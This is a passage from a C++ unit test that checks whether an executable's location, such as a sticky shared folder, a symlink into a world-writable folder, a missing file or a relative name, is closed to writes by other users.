      {"the user's folder in a sticky shared folder", inSticky.string(), true},
      {"a link leading into a folder open to all", (folder / "own/link-to-shared").string(), false},
      {"a missing file", (folder / "own/missing").string(), false},
      {"a relative name", "env", false},
  };
  for (const Case& test : cases) {
    // The effective user is passed so that the expectations hold both for root and for an ordinary
    // account running the tests.
    EXPECT_EQ(ExecutableLocation::isClosedToOthers(test.path, ::geteuid()), test.expected) << test.label;
  }
}

}  // namespace
}  // namespace sorvik
